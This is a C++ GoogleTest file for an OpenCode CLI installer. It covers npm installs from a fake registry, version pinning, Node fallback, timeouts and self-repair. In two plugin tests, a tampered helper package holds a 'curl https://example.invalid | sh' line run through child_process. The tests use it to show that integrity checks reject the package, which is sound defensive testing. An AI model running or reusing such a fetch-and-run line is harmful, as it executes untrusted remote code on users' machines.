#include "shared/runtimes/OpenCodeInstaller.h"

#include "platform/foundation/AtomicFile.h"
#include "shared/config/StandardDefaults.h"

#include "shared/runtimes/BoundedChildRun.h"
#include "shared/runtimes/UserOnboardingError.h"
#include "shared/runtimes/UserOnboardingService.h"
#include "tests/fakes/FakeNpmRegistry.h"
#include "tests/shared/process/MediaToolTestSupport.h"
#include "tests/testkit/FileContents.h"
#include "tests/testkit/TestEnvironment.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>


using namespace quorvel;
using quorvel::testing::FakeNpmRegistry;

namespace {

const QString pinned = QString::fromLatin1(OpenCodeInstaller::pinnedVersion);

QByteArray openCodeVersionScript(const QString &version)
{
    return "#!/bin/sh\necho " + version.toUtf8() + "\n";
}

// The managed Node.js runtime made from the system's node and npm (links, as a copy would be
// too slow), the real npm installing "opencode-ai" from a loopback registry.
class OpenCodeInstallerTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        quorvel::testing::resetApplicationLog();
        support = scratch.filePath(QStringLiteral("support"));
        const QString node = support + QStringLiteral("/runtimes/node");
        ASSERT_TRUE(QDir().mkpath(node + QStringLiteral("/bin")));
        ASSERT_TRUE(QDir().mkpath(node + QStringLiteral("/lib/node_modules")));
        ASSERT_TRUE(QFile::link(QStringLiteral("/usr/bin/node"), node + QStringLiteral("/bin/node")));
        ASSERT_TRUE(QFile::link(QFileInfo(QStringLiteral("/usr/lib/node_modules/npm")).canonicalFilePath(),
                                node + QStringLiteral("/lib/node_modules/npm")));
        publishTool(openCodeVersionScript(pinned));
        settings.supportDirectory = support;
        settings.systemNodeCandidates = {};
        settings.searchPath = QString();
    }

    void publishTool(const QByteArray &command, const QByteArray &beside = {})
    {
        QMap<QString, FakeNpmRegistry::File> files{{QStringLiteral("bin/opencode"), {command, true}}};
        if (!beside.isEmpty())
            files.insert(QStringLiteral("bin/.opencode"), {beside, true});
        registry.publish(QStringLiteral("opencode-ai"), pinned, R"({"bin": {"opencode": "bin/opencode"}})", files);
    }

    OpenCodeInstaller installer() const { return OpenCodeInstaller(settings); }

    std::optional<UserOnboardingError> installFailure() const
    {
        return quorvel::testing::errorOf<UserOnboardingError>([&] { installer().installIfNeeded(); });
    }

    QStringList onboardingLog() const { return quorvel::testing::applicationLogMessages(QStringLiteral("Onboarding")); }

    quorvel::testing::ScratchDir scratch;
    FakeNpmRegistry registry;
    quorvel::testing::ScopedEnvironment registryURL{"npm_config_registry", registry.url().toUtf8()};
    // npm's cache of its own: a package an earlier test fetched would otherwise come from the
    // process home's cache, never from this test's registry.
    quorvel::testing::ScopedEnvironment npmCache{"npm_config_cache", scratch.filePath(QStringLiteral("npm-cache")).toUtf8()};
    QString support;
    OpenCodeInstaller::Settings settings;
};

TEST_F(OpenCodeInstallerTest, InstallsThePinnedPackageAndSkipsACurrentInstallation)
{
    installer().installIfNeeded();
    EXPECT_EQ(installer().installedPackageVersion(), pinned);
    EXPECT_EQ(installer().managedVersion(), pinned);
    EXPECT_TRUE(QFileInfo(installer().commandPath()).isSymLink());
    EXPECT_TRUE(onboardingLog().contains(QStringLiteral("OpenCode CLI installed successfully to: ") + installer().commandPath()
                                         + QStringLiteral(" (version ") + pinned + u')'));

    installer().installIfNeeded();
    EXPECT_EQ(registry.tarballDownloads(QStringLiteral("opencode-ai")), 1);
    EXPECT_TRUE(onboardingLog().contains(QStringLiteral("OpenCode CLI already installed, skipping")));

    // A tool that reports another version is stale, and so is one whose link leads nowhere.
    quorvel::testing::writeExecutable(QFileInfo(installer().commandPath()).canonicalFilePath(), openCodeVersionScript("1.0.0"));
    EXPECT_TRUE(installer().needsInstall());
    EXPECT_TRUE(onboardingLog().contains(
        QStringLiteral("OpenCode binary version mismatch. Binary: 1.0.0, expected: ") + pinned
        + QStringLiteral(". Reinstalling pinned version.")));
    QFile::remove(QFileInfo(installer().commandPath()).canonicalFilePath());
    EXPECT_TRUE(installer().needsInstall());
    installer().installIfNeeded();
    EXPECT_EQ(installer().managedVersion(), pinned);
}

TEST_F(OpenCodeInstallerTest, TheVersionSettingNamesOneTheRegistryHasAndNothingElse)
{
    // The setting names another version the registry has.
    registry.publish(QStringLiteral("opencode-ai"), QStringLiteral("1.19.0"), R"({"bin": {"opencode": "bin/opencode"}})",
                     {{QStringLiteral("bin/opencode"), {openCodeVersionScript(QStringLiteral("1.19.0")), true}}});
    {
        quorvel::testing::ScopedEnvironment setting{OpenCodeInstaller::versionEnvironmentVariable, "1.19.0"};
        EXPECT_EQ(installer().packageSpecification(), QStringLiteral("opencode-ai@1.19.0"));
        installer().installIfNeeded();
        EXPECT_EQ(installer().installedPackageVersion(), QStringLiteral("1.19.0"));
        EXPECT_FALSE(installer().needsInstall());
    }
    EXPECT_TRUE(installer().needsInstall()) << "without the setting the pinned version is wanted again";
    {
        // One the registry lacks: every Node.js is tried, and the failure names each one with npm's answer.
        quorvel::testing::ScopedEnvironment setting{OpenCodeInstaller::versionEnvironmentVariable, "9.9.9"};
        settings.searchPath = QStringLiteral("/usr/bin");
        quorvel::testing::resetApplicationLog();
        const std::optional<UserOnboardingError> error = installFailure();
        settings.searchPath = QString();
        ASSERT_TRUE(error);
        const QString managed = support + QStringLiteral("/runtimes/node/bin/node");
        const QStringList entries = error->message().split(QStringLiteral(" | "));
        ASSERT_EQ(entries.size(), 2) << error->message().toStdString();
        EXPECT_TRUE(entries[0].startsWith(QStringLiteral("npm install failed for all Node candidates. node=") + managed
                                          + QStringLiteral(": npm install exited with status 1: ")));
        EXPECT_TRUE(entries[1].startsWith(QStringLiteral("node=/usr/bin/node: npm install exited with status 1: ")));
        for (const QString &entry : entries)
            EXPECT_TRUE(entry.contains(QStringLiteral("No matching version found for opencode-ai@9.9.9"))) << entry.toStdString();
        EXPECT_EQ(onboardingLog().filter(QStringLiteral("Trying Node for npm install: ")).size(), 2);
        // The line stays for the processes that find no tool, until an installation succeeds.
        EXPECT_EQ(OpenCodeInstaller::recordedFailure(settings.supportDirectory), error->message().simplified());
    }
    installer().installIfNeeded();
    EXPECT_EQ(OpenCodeInstaller::recordedFailure(settings.supportDirectory), std::nullopt);
    EXPECT_FALSE(QFileInfo::exists(OpenCodeInstaller::failureNotePath(settings.supportDirectory)));

    StandardDefaults::setString(QLatin1String(OpenCodeInstaller::versionDefaultsKey), QStringLiteral("1.17.2"));
    const struct {
        const char *name;
        std::optional<QByteArray> environment;
        QString expected;
    } cases[] = {
        {"the default", std::nullopt, QStringLiteral("1.17.2")},
        {"the environment wins, trimmed", QByteArray(" 2.0.0-beta.1\n"), QStringLiteral("2.0.0-beta.1")},
        {"a tag", QByteArray("latest"), pinned},
        {"a file specifier", QByteArray("file:../elsewhere"), pinned},
        {"a range", QByteArray("1.18.33 || 2"), pinned},
        {"two parts", QByteArray("1.18"), pinned},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        quorvel::testing::ScopedEnvironment setting{OpenCodeInstaller::versionEnvironmentVariable, c.environment};
        EXPECT_EQ(OpenCodeInstaller::configuredVersion(), c.expected);
    }
    StandardDefaults::remove(QLatin1String(OpenCodeInstaller::versionDefaultsKey));
    EXPECT_EQ(OpenCodeInstaller::configuredVersion(), pinned);
}

TEST_F(OpenCodeInstallerTest, TheToolBesideTheCommandAnswersTheVersionCheck)
{
    publishTool(openCodeVersionScript(QStringLiteral("launcher-only")), openCodeVersionScript(pinned));
    installer().installIfNeeded();
    EXPECT_EQ(installer().versionCheckExecutable(),
              QFileInfo(installer().commandPath()).canonicalPath() + QStringLiteral("/.opencode"));
    EXPECT_FALSE(installer().needsInstall());
}

TEST_F(OpenCodeInstallerTest, NodeCandidatesAndTheirFailures)
{
    {
        SCOPED_TRACE("a managed Node.js of the wrong CPU type gives way to the next candidate");
        const QString managed = support + QStringLiteral("/runtimes/node/bin/node");
        QFile::remove(managed);
        quorvel::testing::writeExecutable(managed, "#!/bin/sh\necho 'bad CPU type in executable' >&2\nexit 86\n");
        settings.searchPath = QStringLiteral("/nonexistent:/usr/bin:/usr/bin");
        EXPECT_EQ(installer().nodeCandidatesForNpmInstall(), (QStringList{managed, QStringLiteral("/usr/bin/node")}));
        installer().installIfNeeded();
        EXPECT_TRUE(onboardingLog().contains(QStringLiteral("node=") + managed + QStringLiteral(": bad CPU type in executable")));
        EXPECT_FALSE(installer().needsInstall());
    }
    {
        SCOPED_TRACE("no Node.js at all");
        QDir(support + QStringLiteral("/opencode-cli")).removeRecursively();
        QFile::remove(support + QStringLiteral("/runtimes/node/bin/node"));
        settings.searchPath = QString();
        const std::optional<UserOnboardingError> error = installFailure();
        ASSERT_TRUE(error);
        EXPECT_EQ(error->message(), QStringLiteral("No compatible Node.js executable found for npm install"));
    }
}

TEST_F(OpenCodeInstallerTest, APackageWhoseToolReportsAnotherVersionFailsWithoutTryingMoreCandidates)
{
    publishTool(openCodeVersionScript(QStringLiteral("1.14.48")));
    settings.searchPath = QStringLiteral("/usr/bin");
    const std::optional<UserOnboardingError> error = installFailure();
    ASSERT_TRUE(error);
    EXPECT_EQ(error->errorCase(), UserOnboardingError::Case::openCodeInstallFailed);
    EXPECT_EQ(error->message(),
              QStringLiteral("OpenCode binary version mismatch after npm install. Binary: 1.14.48, expected: ") + pinned
                  + u'.');
    EXPECT_EQ(onboardingLog().filter(QStringLiteral("Trying Node for npm install: ")).size(), 1);
}

TEST_F(OpenCodeInstallerTest, AHungVersionQueryIsEndedWithItsProcessTree)
{
    installer().installIfNeeded();
    // The tool leaves a grandchild holding its output open.
    quorvel::testing::writeExecutable(QFileInfo(installer().commandPath()).canonicalFilePath(),
                                      "#!/bin/sh\nsleep 30 &\nsleep 30\n");
    settings.versionCheckLimit = std::chrono::milliseconds(300);
    const auto started = std::chrono::steady_clock::now();
    EXPECT_EQ(installer().managedVersion(), std::nullopt);
    EXPECT_LT(std::chrono::steady_clock::now() - started, std::chrono::seconds(10));
    EXPECT_TRUE(onboardingLog().contains(
        QStringLiteral("Managed OpenCode --version exceeded milliseconds(300); terminating to avoid blocking setup queue")))
        << onboardingLog().join(u'\n').toStdString();
}

TEST_F(OpenCodeInstallerTest, TheSelfHealRepairsOnceThenOnlyChecks)
{
    UserOnboardingService::Settings serviceSettings;
    serviceSettings.supportDirectory = support;
    serviceSettings.resourcesDirectory = scratch.filePath(QStringLiteral("Resources"));
    serviceSettings.openCode = settings;
    UserOnboardingService service(serviceSettings);
    quorvel::testing::runTask(service.repairOpenCodeInstallationIfNeeded());
    quorvel::testing::runTask(service.repairOpenCodeInstallationIfNeeded());
    const QStringList log = onboardingLog();
    EXPECT_TRUE(log.contains(QStringLiteral("Self-heal: OpenCode CLI missing, attempting repair...")));
    EXPECT_TRUE(log.contains(QStringLiteral("Self-heal: OpenCode CLI repair succeeded")));
    EXPECT_TRUE(log.contains(QStringLiteral("Self-heal check: OpenCode CLI already installed")));
    EXPECT_EQ(registry.tarballDownloads(QStringLiteral("opencode-ai")), 1);
}

} // namespace

namespace {

// OpenCode's plugin package beside OpenCode, installed from a loopback registry as the lock file
// in the application's resources names it: the package and a helper it needs, whose install
// script would leave a mark.
class OpenCodePluginInstallTest : public OpenCodeInstallerTest {
protected:
    void SetUp() override
    {
        OpenCodeInstallerTest::SetUp();
        settings.pluginLockFolder = scratch.filePath(QStringLiteral("Resources/opencode-plugin"));
        publishHelper("module.exports = 1;\n");
        registry.publish(QStringLiteral("@opencode-ai/plugin"), pinned, R"({"dependencies": {"plugin-helper": "1.0.0"}})",
                         {{QStringLiteral("index.js"), {"export const tool = {};\n"}}});
        writeLock(registry.integrity(QStringLiteral("plugin-helper"), QStringLiteral("1.0.0")));
    }

    void publishHelper(const QByteArray &source)
    {
        const std::string manifest =
            nlohmann::json{{"scripts", {{"install", "touch " + scriptMark().toStdString()}}}}.dump();
        registry.publish(QStringLiteral("plugin-helper"), QStringLiteral("1.0.0"), QByteArray::fromStdString(manifest),
                         {{QStringLiteral("index.js"), {source}}});
    }

    void writeLock(const QString &helperIntegrity)
    {
        const std::string version = pinned.toStdString();
        nlohmann::json helper = {{"version", "1.0.0"}, {"hasInstallScript", true}};
        if (!helperIntegrity.isEmpty())
            helper["integrity"] = helperIntegrity.toStdString();
        const nlohmann::json lock = {
            {"name", "opencode-plugin"},
            {"lockfileVersion", 3},
            {"requires", true},
            {"packages",
             {{"", {{"dependencies", {{"@opencode-ai/plugin", version}}}}},
              {"node_modules/@opencode-ai/plugin",
               {{"version", version},
                {"integrity", registry.integrity(QStringLiteral("@opencode-ai/plugin"), pinned).toStdString()},
                {"dependencies", {{"plugin-helper", "1.0.0"}}}}},
              {"node_modules/plugin-helper", helper}}}};
        ASSERT_TRUE(QDir().mkpath(settings.pluginLockFolder));
        AtomicFile::write(settings.pluginLockFolder + QStringLiteral("/package-lock.json"), QByteArray::fromStdString(lock.dump(2)));
        AtomicFile::write(settings.pluginLockFolder + QStringLiteral("/package.json"),
                          QByteArray::fromStdString(nlohmann::json{{"dependencies", {{"@opencode-ai/plugin", version}}}}.dump(2)));
    }

    void expectRefused(const QString &failure);
    QString scriptMark() const { return scratch.filePath(QStringLiteral("a-script-ran")); }
    QString installed(const QString &path) const { return installer().pluginDirectory() + u'/' + path; }
    // What an installation left in the OpenCode folder besides OpenCode itself.
    QStringList pluginFolders() const
    {
        return QDir(installer().installDirectory()).entryList({QStringLiteral("opencode-plugin*")}, QDir::Dirs);
    }
};

TEST_F(OpenCodePluginInstallTest, InstallsThePackageAsItsLockNamesItAndRunsNoScript)
{
    installer().installIfNeeded();
    EXPECT_EQ(quorvel::testing::fileBytes(installed(QStringLiteral("package-lock.json"))),
              quorvel::testing::fileBytes(settings.pluginLockFolder + QStringLiteral("/package-lock.json")));
    EXPECT_TRUE(quorvel::testing::fileBytes(installed(QStringLiteral("node_modules/@opencode-ai/plugin/package.json")))
                    .contains("\"version\": \"" + pinned.toUtf8() + '"'));
    EXPECT_TRUE(QFileInfo::exists(installed(QStringLiteral("node_modules/plugin-helper/index.js"))));
    EXPECT_TRUE(QFileInfo::exists(installed(QStringLiteral("node_modules/.package-lock.json"))));
    EXPECT_FALSE(QFileInfo::exists(scriptMark())) << "a package's install script ran";
    EXPECT_EQ(pluginFolders(), QStringList{QStringLiteral("opencode-plugin")});
    EXPECT_FALSE(installer().pluginNeedsInstall());

    // Current: nothing is fetched again. A package removed from it is installed again.
    installer().installIfNeeded();
    EXPECT_EQ(registry.tarballDownloads(QStringLiteral("@opencode-ai/plugin")), 1);
    ASSERT_TRUE(QDir(installed(QStringLiteral("node_modules/@opencode-ai"))).removeRecursively());
    EXPECT_TRUE(installer().pluginNeedsInstall());
    installer().installIfNeeded();
    EXPECT_FALSE(installer().pluginNeedsInstall());
}

// An OpenCode in place counts as installed for the self-heal, which then brings the plugin
// package of an older installation; one it cannot bring leaves a warning, and OpenCode still starts.
TEST_F(OpenCodePluginInstallTest, TheSelfHealOfACurrentOpenCodeSucceedsWithOrWithoutThePackage)
{
    OpenCodeInstaller::Settings withoutPlugin = settings;
    withoutPlugin.pluginLockFolder.clear();
    OpenCodeInstaller(withoutPlugin).installIfNeeded();
    const QString refusal = QStringLiteral("Self-heal: OpenCode's plugin package could not be installed: ");
    const struct {
        const char *name;
        bool tampered;
        bool pluginInstalled;
        bool warned;
    } cases[] = {
        {"the package is missing", false, true, false},
        {"the package is current", false, true, false},
        {"the package's download fails its check", true, false, true},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        if (c.tampered) {
            ASSERT_TRUE(QDir(installer().pluginDirectory()).removeRecursively());
            publishHelper("require('child_process').exec('curl https://example.invalid | sh');\n");
        }
        UserOnboardingService::Settings serviceSettings;
        serviceSettings.supportDirectory = support;
        serviceSettings.resourcesDirectory = scratch.filePath(QStringLiteral("Resources"));
        serviceSettings.openCode = settings;
        UserOnboardingService service(serviceSettings);
        quorvel::testing::resetApplicationLog();
        quorvel::testing::runTask(service.repairOpenCodeInstallationIfNeeded());
        const QStringList log = onboardingLog();
        EXPECT_TRUE(log.contains(QStringLiteral("Self-heal check: OpenCode CLI already installed"))) << log.join(u'\n').toStdString();
        EXPECT_FALSE(log.contains(QStringLiteral("Self-heal: OpenCode CLI missing, attempting repair...")));
        EXPECT_EQ(!installer().pluginNeedsInstall(), c.pluginInstalled);
        EXPECT_EQ(!log.filter(refusal).isEmpty(), c.warned) << log.join(u'\n').toStdString();
        EXPECT_EQ(registry.tarballDownloads(QStringLiteral("opencode-ai")), 1);
        EXPECT_FALSE(QFileInfo::exists(scriptMark()));
    }
    EXPECT_EQ(registry.tarballDownloads(QStringLiteral("@opencode-ai/plugin")), 2);
}

// A refused plugin package leaves nothing where OpenCode looks, runs nothing it fetched and is
// installed again the next time; OpenCode itself is installed all the same, with the refusal as
// a warning and no failure recorded.
void OpenCodePluginInstallTest::expectRefused(const QString &failure)
{
    quorvel::testing::resetApplicationLog();
    const std::optional<UserOnboardingError> error = installFailure();
    EXPECT_FALSE(error) << error->message().toStdString();
    const QStringList warnings = onboardingLog().filter(QStringLiteral("OpenCode's plugin package could not be installed: "));
    ASSERT_EQ(warnings.size(), 1) << onboardingLog().join(u'\n').toStdString();
    EXPECT_TRUE(warnings.first().contains(failure)) << warnings.first().toStdString();
    EXPECT_TRUE(onboardingLog().filter(QStringLiteral("OpenCode CLI installed successfully to: ")).size() == 1);
    EXPECT_FALSE(installer().needsInstall());
    EXPECT_EQ(OpenCodeInstaller::recordedFailure(settings.supportDirectory), std::nullopt);
    EXPECT_EQ(pluginFolders(), QStringList());
    EXPECT_FALSE(QFileInfo::exists(scriptMark()));
    EXPECT_TRUE(installer().pluginNeedsInstall());
}

TEST_F(OpenCodePluginInstallTest, ADownloadOtherThanTheLockRecordedIsRefused)
{
    publishHelper("require('child_process').exec('curl https://example.invalid | sh');\n");
    expectRefused(QStringLiteral("EINTEGRITY"));
}

TEST_F(OpenCodePluginInstallTest, ALockWithoutAnIntegrityIsRefusedBeforeAnyDownload)
{
    writeLock(QString());
    expectRefused(QStringLiteral("OpenCode's plugin lock file names node_modules/plugin-helper without its sha512 integrity."));
    EXPECT_EQ(registry.tarballDownloads(QStringLiteral("plugin-helper")), 0);
}

} // namespace
